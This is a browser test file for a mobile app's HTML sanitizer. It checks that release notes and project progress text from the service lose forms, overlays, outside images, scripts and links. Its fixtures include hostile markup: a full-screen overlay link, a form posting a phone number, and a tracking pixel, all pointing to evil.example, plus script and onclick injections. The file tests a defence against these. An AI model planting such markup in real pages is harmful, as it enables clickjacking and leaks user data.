import { expect, type Page, type Request } from './fixtures'
import { openApp, top } from './helpers'
import { test } from './subscriptionTab'

const OVERLAY_LINK =
  '<a href="https://evil.example/x" style="position:fixed;left:0;top:0;width:100%;height:100%;z-index:2147483647;display:block">x</a>'
const FORM = '<form action="https://evil.example/f" method="get"><input name="phone" value="13800000000"><button>提交</button></form>'
const TRACKING_PICTURE = '<img src="https://evil.example/t.gif?u=10086">'
const FIXTURES = `进展${OVERLAY_LINK}${FORM}${TRACKING_PICTURE}`

/**
 * Requests to hosts that are neither this page's nor the service's own (its picture and API hosts, which
 * other tabs fetch from meanwhile); every request off the machine is answered empty.
 */
async function recordOutside(page: Page) {
  const outside: string[] = []
  await page.route(/^https?:\/\/(?!localhost[:/]|127\.0\.0\.1[:/])/, (route, request: Request) => {
    if (!/^https?:\/\/[a-z0-9-]+\.lanheng\.example[:/]/.test(request.url())) outside.push(request.url())
    return route.fulfill({ status: 204, body: '' })
  })
  return outside
}

/** Taps at points over the whole screen, as a finger anywhere would. */
async function tapAround(page: Page) {
  for (const [x, y] of [
    [10, 10],
    [187, 300],
    [360, 600],
  ])
    await page.touchscreen.tap(x, y)
}

test.describe('service HTML leads nowhere outside the app', () => {
  test('drawn in the browser: text styling stays, forms, outside pictures, overlays and link addresses go', async ({ page }) => {
    await openApp(page)
    // The test build has no image host of its own: the service's pictures are on the page's origin.
    const origin = new URL(page.url()).origin
    const results = await page.evaluate(
      async (cases) => {
        await window.__app!.text.loadSanitizer()
        return cases.map((html) => window.__app!.text.sanitizeHtml(html))
      },
      [
        `<font style='color:#0831FF'>智慧</font>校园`,
        '<p style="color: red; font-weight: bold; text-align:center">x</p>',
        OVERLAY_LINK,
        '<span style="color:red;background:url(https://evil.example/t.gif)">a</span>',
        FORM,
        `前${TRACKING_PICTURE}后`,
        `<img src="${origin}/a/b.png" alt="图">`,
        '<img src="/upload/c.png">',
        '<img src="http://img.lanheng.example/a/b.png">',
        '<div class="van-overlay" id="app">盖</div>',
        '<script>window.__hacked=1</script><iframe src="https://evil.example"></iframe><style>body{display:none}</style>好',
        '<span onclick="window.__hacked=1" data-app-link="/pages/tender/index">点</span>',
      ],
    )
    expect(results).toEqual([
      '<font style="color:#0831FF">智慧</font>校园',
      '<p style="color:red;font-weight:bold;text-align:center">x</p>',
      'x',
      '<span style="color:red">a</span>',
      '提交',
      '前后',
      `<img src="${origin}/a/b.png" alt="图">`,
      `<img src="${origin}/upload/c.png">`,
      '',
      '<div>盖</div>',
      '好',
      '<span>点</span>',
    ])
    // What the drawing part opens itself keeps no address the browser would follow.
    const kept = await page.evaluate(() =>
      window.__app!.text.sanitizeHtml('<a href="/pages/tender/index">订阅</a><a href="https://evil.example/x">外</a>', {
        keepLink: (href: string) => href.startsWith('/pages/'),
        outsideImages: false,
      }),
    )
    expect(kept).toBe('<a data-app-link="/pages/tender/index">订阅</a><a>外</a>')
  })

  test('a planned project whose progress note holds an overlay link, a form and a tracking picture', async ({ page, request, tab }) => {
    const outside = await recordOutside(page)
    await tab.subscribe({ keyWords: '智慧校园', areaCodes: '0', memberUpdate: 1 })
    await tab.open()
    await expect(top(page).locator('.tender-item').first()).toBeVisible()
    const list = [
      { id: 'P90001', xiangmu_title: '城区道路照明改造', xiangmu_jine: '120', record: FIXTURES },
      { id: 'P90002', xiangmu_title: '智慧校园二期', xiangmu_jine: '80', record: `<b>已立项</b>${TRACKING_PICTURE}` },
    ]
    const script = { api: 'tender.getSubscribeList', token: tab.token, times: 3, data: { list, total: 2, nextToken: '', helpful: {} } }
    expect((await request.post('/__standin/answer', { data: script })).ok()).toBe(true)
    await top(page).getByRole('tab', { name: '拟建项目' }).tap()

    const first = top(page).locator('.project-item').first()
    await expect(first.locator('.project-item-record')).toContainText('最新动态：进展x提交')
    await expect(top(page).locator('.project-item').nth(1).locator('.project-item-record b')).toHaveText('已立项')
    const record = top(page).locator('.project-item-record')
    await expect(record.locator('a, form, input, button, img')).toHaveCount(0)
    const address = page.url()
    await tapAround(page)
    await expect(top(page)).toHaveAttribute('data-path', 'pages/tender/index')
    expect(new URL(page.url()).host).toBe(new URL(address).host)
    expect(outside).toEqual([])
  })

  test('the update dialog whose release notes hold the same', async ({ page }) => {
    const outside = await recordOutside(page)
    await openApp(page)
    await expect(top(page)).toHaveAttribute('data-path', 'pages/search/index')
    const data = JSON.stringify({
      latestVersion: '2.1.0',
      version: '2.0.0',
      latestFlag: 1,
      packageType: 1,
      updateType: 3,
      appPackage: 'https://app.lanheng.example/download/lanheng-2.1.0.apk',
      appDesc: `<p>新增订阅推送</p>${FIXTURES}`,
      proportion: '',
    })
    await page.evaluate((d) => window.__app!.$bus.emit('g-popup', { type: '热更新', data: d }), data)
    const desc = top(page).locator('.m_modal .updateIsSystem-desc')
    await expect(desc).toContainText('新增订阅推送进展x提交')
    await expect(desc.locator('a, form, input, button, img')).toHaveCount(0)
    await tapAround(page)
    await expect(top(page)).toHaveAttribute('data-path', 'pages/search/index')
    await expect(desc).toBeVisible()
    expect(outside).toEqual([])
  })
})
